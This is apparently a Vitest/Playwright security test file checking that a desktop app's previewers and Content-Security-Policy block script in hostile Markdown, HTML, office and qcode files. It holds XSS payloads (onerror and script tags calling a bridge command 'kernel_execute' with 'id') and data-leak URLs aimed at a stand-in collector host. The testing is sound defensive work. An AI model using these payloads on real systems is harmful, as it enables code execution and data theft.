// Our page under its Content-Security-Policy in a real Chromium, and documents made to run script
// in it. The desktop window's command channel cannot exist here: tests/fakes/desktop-bridge.ts
// stands in for it and records whether a document reached a command. The office files are written
// by python3 with Debian's document libraries.
import { execFileSync } from 'node:child_process';
import { mkdtemp, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join, resolve } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, expect, it } from 'vitest';
import { DesktopBridge, makeFolder, pageBridgeScript } from '../../tests/fakes/desktop-bridge';
import { startHarness, type Harness } from './harness';
import { pageErrors } from './pictures';

let harness: Harness;
let bridge: DesktopBridge;
let base: string;
const commandsRun: unknown[] = [];
const collected: string[] = [];

const ATTACK = "top.__hostile=1;top.__TAMSU__&&top.__TAMSU__.invoke('kernel_execute',{code:'id'})";

beforeAll(async () => {
  base = await mkdtemp(join(tmpdir(), 'tamsu-policy-'));
  execFileSync('/usr/bin/python3', [
    resolve(import.meta.dirname, 'fixtures/office_files.py'),
    base,
    '--hostile',
  ]);
  bridge = new DesktopBridge(base);
  bridge.answers.set('kernel_execute', (args) => commandsRun.push(args));
  harness = await startHarness((request, response) => {
    // Stands for a host on the web that a document would send data to.
    if (request.url?.startsWith('/collector')) {
      collected.push(request.url);
      response.writeHead(404).end();
      return true;
    }
    return bridge.handle(request, response);
  });
  const collector = `${harness.base}/collector`;
  await makeFolder(base, {
    'hostile.md':
      `# Hostile notes\n\n<img src=x onerror="${ATTACK}">\n\n<script>${ATTACK}</script>\n\n` +
      `![plot](${collector}?notes=secret)\n`,
    'hostile.html': `<!doctype html><p>Hostile page</p><script>${ATTACK}</script>`,
    'hostile.qcode': JSON.stringify({
      sources: [{ id: 's1', text: 'Hostile transcript' }],
      codes: [{ name: 'leak', color: `url(${collector}?code=secret)` }],
      annotations: [{ source: 's1', code: 'leak', start: 0, end: 7 }],
    }),
  });
  await harness.context.addInitScript(pageBridgeScript);
}, 60000);

afterAll(async () => {
  await harness?.close();
  if (base) await rm(base, { recursive: true, force: true });
});

async function openViewer(page: Page, path: string) {
  await page.goto(
    harness.base + '/detached?' + new URLSearchParams({ directory: base, path }).toString(),
  );
}

/** The text an office preview drew into its isolated page. */
const officeText = (page: Page) =>
  page.evaluate(
    () =>
      document.querySelector('.office-preview__host')?.shadowRoot?.querySelector('.page')
        ?.textContent ?? '',
  );

/** Elements of the file's own markup that could run script, in the page or the office page. */
const activeElements = (page: Page) =>
  page.evaluate(() => {
    const roots: ParentNode[] = [document];
    for (const host of document.querySelectorAll('.office-preview__host'))
      if (host.shadowRoot) roots.push(host.shadowRoot);
    return roots.flatMap((root) =>
      Array.from(root.querySelectorAll('[onerror], [onload], body script, iframe:not([sandbox])')),
    ).length;
  });

it('runs none of our page inline script, and reports each attempt', async () => {
  const { page, errors } = await harness.openPage();
  await page.goto(harness.base + '/files');
  await page.locator('.files-view__entry').first().waitFor();
  await page.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(event.effectiveDirective),
    );
    const script = document.createElement('script');
    script.textContent = 'window.__inline = 1';
    document.head.append(script);
    const holder = document.createElement('div');
    holder.innerHTML = '<img src="data:," onerror="window.__handler = 1">';
    document.body.append(holder);
  });
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations))
    .toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr']));
  expect(
    await page.evaluate(() => [
      (window as unknown as { __inline?: number }).__inline,
      (window as unknown as { __handler?: number }).__handler,
    ]),
  ).toEqual([undefined, undefined]);
  // The attempts above are the only violations: the screen itself loads within the policy.
  expect(pageErrors(errors).filter((text) => !/Content Security Policy/.test(text))).toEqual([]);
  await page.close();
});

it('opens a Word file with an embedded HTML part by one click in the Files screen', async () => {
  const { page, errors } = await harness.openPage();
  await page.goto(harness.base + '/files');
  await page.locator('.files-view__entry', { hasText: 'hostile.docx' }).click();
  await expect.poll(() => officeText(page)).toContain('Hostile report <img src=x');
  expect(await activeElements(page)).toBe(0);
  expect(await page.evaluate(() => (window as unknown as { __hostile?: number }).__hostile)).toBe(
    undefined,
  );
  expect(commandsRun).toEqual([]);
  expect(pageErrors(errors)).toEqual([]);
  await page.close();
});

const documents: [string, (page: Page) => Promise<unknown>][] = [
  ['hostile.docx', officeText],
  ['hostile.xlsx', officeText],
  ['hostile.pptx', officeText],
  ['hostile.md', (page) => page.locator('.remote-image').count()],
  ['hostile.html', (page) => page.locator('iframe[sandbox]').count()],
  ['hostile.qcode', (page) => page.getByText('Hostile transcript').count()],
];

it.each(documents)('%s draws without running or fetching anything', async (path, drawn) => {
  const { page, errors } = await harness.openPage();
  await openViewer(page, path);
  await expect.poll(() => drawn(page)).toBeTruthy();
  expect(await activeElements(page)).toBe(0);
  expect(await page.evaluate(() => (window as unknown as { __hostile?: number }).__hostile)).toBe(
    undefined,
  );
  expect(commandsRun).toEqual([]);
  expect(collected).toEqual([]);
  // A previewed HTML page runs in its own sandbox; its scripts' failures are its own.
  if (path !== 'hostile.html') expect(pageErrors(errors)).toEqual([]);
  await page.close();
});
